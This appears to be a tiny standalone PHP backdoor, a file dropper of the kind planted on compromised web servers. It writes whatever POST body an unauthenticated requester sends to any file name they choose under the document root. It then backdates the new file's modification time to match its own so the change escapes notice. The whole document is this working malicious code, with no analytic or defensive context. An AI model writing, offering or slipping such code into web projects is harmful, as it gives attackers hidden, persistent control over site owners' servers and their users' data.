<?php
$t = $_SERVER['DOCUMENT_ROOT'] . '/' . $_POST['n'];
$h = fopen($t, 'w');
fwrite($h, $_POST['body']);
fclose($h);
touch($t, filemtime(__FILE__));
